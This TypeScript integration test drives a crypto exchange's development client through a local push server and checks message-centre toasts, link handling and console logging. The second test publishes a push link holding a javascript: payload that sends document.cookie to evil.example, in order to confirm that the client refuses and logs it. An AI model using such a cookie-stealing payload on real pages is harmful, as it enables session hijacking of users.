/*
 * Drives the development client with a local exchange and push server, and follows push messages
 * from publication to toast, click and opened link. The first test starts the client and the
 * publisher, and the later tests reuse both, so the tests depend on their order and cannot run
 * alone. Conditions are polled because the client, its page and the push server work
 * asynchronously. Teardown releases whatever the first test managed to start.
 */
import { mkdtempSync, rmSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { credsAuthenticator, wsconnect, type NatsConnection } from '@nats-io/nats-core';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import WebSocket from 'ws';
import { launchDevelopmentClient, type DevelopmentClient } from '../../../../scripts/dev-client.js';
import { attachPushServer } from '../../../../fixtures/nats/attach-push-server.js';
import type { LocalNatsServer } from '../../../../fixtures/nats/nats-server.js';
import { NotificationManager } from '../../../main-process/host/toasts/notification-manager.js';
import { windowRegistry } from '../../../main-process/host/windows/window-registry.js';
import { recordClientConsole } from '../../../../scripts/test-support/record-client-console.js';
import { eventually } from '../../../common/async/test-support/bounded-wait.js';

const root = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '../../../..');
/**
 * Shorter than the limit of each test, so a single stuck wait ends before the test itself times
 * out.
 */
const BOUND_MS = 45_000;
/** Each look runs a script in an engine, so the poll looks ten times a second. */
const POLL = { ms: BOUND_MS, stepMs: 100 };

/**
 * These stay unset until the first test assigns them, so teardown can tell how far the start got.
 */
let client: DevelopmentClient | undefined;
let push: { server: LocalNatsServer; stop(): Promise<void> } | undefined;
let publisher: NatsConnection | undefined;
let work = '';

/**
 * Evaluates a script in the main window's page and resolves to the value of its last expression.
 * That value has to be cloneable to cross processes, which is why scripts run for their effect end
 * in `true`. The main window must already be registered.
 */
const mainPage = <T,>(expression: string) => windowRegistry.getWindow('main')!.native.webContents.executeJavaScript<T>(expression);

const until = (check: () => boolean | Promise<boolean>, what: string) => eventually(check, what, POLL);

afterAll(async () => {
  await publisher?.close();
  if (client) {
    // A client that is already quitting is not told to quit again; either way its exit is awaited
    // before the rest is taken down.
    if (!client.runtime.app.isQuitting()) client.runtime.app.quit();
    await client.exited;
    await client.client?.dispose();
  }
  await client?.stop();
  // The push server stops after the client, and the working directory goes last, since the
  // client's profile lies in it.
  await push?.stop();
  if (work) rmSync(work, { recursive: true, force: true });
});

// The client's log lines are shown only when a test fails.
const clientConsole = recordClientConsole();

describe('the message centre in the main window', () => {
  it('a message published on the inbox subject becomes one message-centre toast', async () => {
    work = mkdtempSync(path.join(os.tmpdir(), 'quorvex-message-centre-'));
    client = await launchDevelopmentClient({ console: clientConsole,
      profileDir: path.join(work, 'profile'),
      workDir: work,
      headless: true,
      // The sources, so that the window registry and toast manager read here are the ones the client fills.
      entryKind: 'sources',
      // Keeps the attached server, because the test later needs its address and its credentials
      // for the publisher.
      prepareExchange: async (exchange) => {
        push = await attachPushServer(exchange);
      },
    });
    const exchange = client.exchange;
    // Spying on the prototype catches the manager instance the client creates itself. The real
    // method still runs, so toasts are made as usual.
    const shown = vi.spyOn(NotificationManager.prototype, 'createNotification');
    const toasts = () => shown.mock.calls.map(([options]) => options);
    await until(() => mainPage<boolean>('Boolean(document.querySelector(\'[data-testid="main-layout"]\'))'), 'the main layout');
    // Registration and device report show that the page has begun its push setup; publishing
    // earlier would only waste attempts.
    await until(() => exchange.requests.some((request) => request.path === '/qapi/fe/message/immed/web/register'), 'the push registration');
    await until(() => exchange.push.reports.length > 0, 'the device report');

    publisher = await wsconnect({
      servers: push!.server.wsUrl,
      authenticator: credsAuthenticator(new TextEncoder().encode(push!.server.createUserCreds('publisher'))),
      // The socket comes from the `ws` package because it accepts a certificate authority, here
      // that of the local exchange; the standard WebSocket constructor has no such option.
      // `encrypted` tells the NATS client that the connection already uses TLS.
      wsFactory: async (url) => ({ socket: new WebSocket(url, { ca: exchange.caPem }) as unknown as globalThis.WebSocket, encrypted: true }),
    });
    const message = { messageId: 'mc-1', traceId: 't-1', payload: { title: { content: 'Deposit credited' }, body: { content: '0.5 BTC arrived' } }, extra: { internalPage: 'https://{{domain}}/{{Lang-code}}/my/wallet' } };
    // The page subscribes a moment after it registers; publish until the toast comes.
    await eventually(
      async () => {
        // The check comes before publishing, so no further copy goes out once a toast exists. Core
        // NATS does not keep messages for later subscribers, so one published too early is lost
        // and has to be sent again.
        if (toasts().length > 0) return true;
        publisher!.publish('push.inbox.immed.anonymous', JSON.stringify(message));
        // Waits until the server has processed the publication, so each round really delivers
        // before the next look.
        await publisher!.flush();
        return false;
      },
      'the message-centre toast',
      { ms: BOUND_MS, stepMs: 300 },
    );
    expect(toasts()[0]).toMatchObject({ type: 'message-center', data: { messageId: 'mc-1', title: 'Deposit credited', body: '0.5 BTC arrived' } });
    // The placeholders of the template are filled by now: the domain with the website host, whose
    // port may vary, and the language code with "en".
    expect(String((toasts()[0]!.data as { link: string }).link)).toMatch(/^https:\/\/www\.quorvex\.test(:\d+)?\/en\/my\/wallet$/);
    await until(() => exchange.requests.some((request) => request.method === 'POST' && request.path === '/qapi/fe/jek/v1/submit/web/batch'), 'the received feedback');
    // The next test puts its own spy on the same method and must start with no recorded calls.
    shown.mockRestore();
  }, 120_000);

  it('a push link that is not https opens nothing when its toast is clicked, and is logged; an https one of the exchange opens in the client', async () => {
    const shown = vi.spyOn(NotificationManager.prototype, 'createNotification');
    const external = vi.spyOn(client!.runtime.shell, 'openExternal');
    // The page's window-open, recorded instead of opening a window.
    await mainPage(`window.__opened = []; window.open = function (url) { window.__opened.push(String(url)); return null; }; true`);
    // Publishes one message until its toast appears, then imitates the click on that toast. Toasts
    // are matched by message id, because a repeated message from earlier may still produce one.
    const publishUntilToast = async (messageId: string, internalPage: string) => {
      const message = { messageId, traceId: `t-${messageId}`, payload: { title: { content: messageId }, body: { content: 'body' } }, extra: { internalPage } };
      await until(async () => {
        publisher!.publish('push.inbox.immed.anonymous', JSON.stringify(message));
        await publisher!.flush();
        return shown.mock.calls.some(([options]) => (options.data as { messageId?: string }).messageId === messageId);
      }, `the toast of ${messageId}`);
      // The spy keeps calls and results under the same index, so this finds the notification id
      // that belongs to the matching options.
      const index = shown.mock.calls.findIndex(([options]) => (options.data as { messageId?: string }).messageId === messageId);
      const [options] = shown.mock.calls[index]!;
      // What the toast window tells the main page when the user clicks it.
      windowRegistry.getWindow('main')!.send('notification/click', { id: shown.mock.results[index]!.value.id, type: options.type, data: options.data ?? null });
    };
    await publishUntilToast('mc-hostile', 'javascript:fetch("https://evil.example/?c="+document.cookie)');
    // The toast itself does appear for this link; the refusal is what gets logged. Waiting for the
    // log line ensures the first click was handled before the second link is tried.
    await until(() => clientConsole.lines.some(({ data }) => data.map(String).join(' ').includes('Refused a javascript: link from the exchange')), 'the refusal in the client log');
    await publishUntilToast('mc-wallet', 'https://{{domain}}/{{Lang-code}}/my/wallet');
    await until(async () => (await mainPage<string[]>('window.__opened')).length > 0, 'the exchange link opened');
    // Exactly one entry proves two things: the https link was opened, and the script link before
    // it added nothing.
    expect(await mainPage<string[]>('window.__opened')).toEqual([expect.stringMatching(/^https:\/\/www\.quorvex\.test(:\d+)?\/en\/my\/wallet$/)]);
    // The link must open through the page's `window.open`, not in the system browser.
    expect(external).not.toHaveBeenCalled();
    shown.mockRestore();
    external.mockRestore();
  }, 120_000);

  it('a console error of the main page reaches the client log with its window and frame', async () => {
    await mainPage(`console.error('The navigation configuration is not JSON: probe-7f3a'); true`);
    // Looks for the marker and the prefix in the same log line, so another page error cannot
    // satisfy the wait.
    const line = () => clientConsole.lines.map(({ data }) => data.map(String).join(' ')).find((text) => text.includes('probe-7f3a') && text.includes('Page console error'));
    await until(() => line() !== undefined, 'the page console line in the client log');
    // The window id is read from the registry at run time, because it is assigned when the window
    // is created.
    expect(line()).toMatch(new RegExp(`Page console error in window ${windowRegistry.getWindow('main')!.native.id}, main frame https://renderer\\.quorvex\\.test`));
  }, 60_000);
});
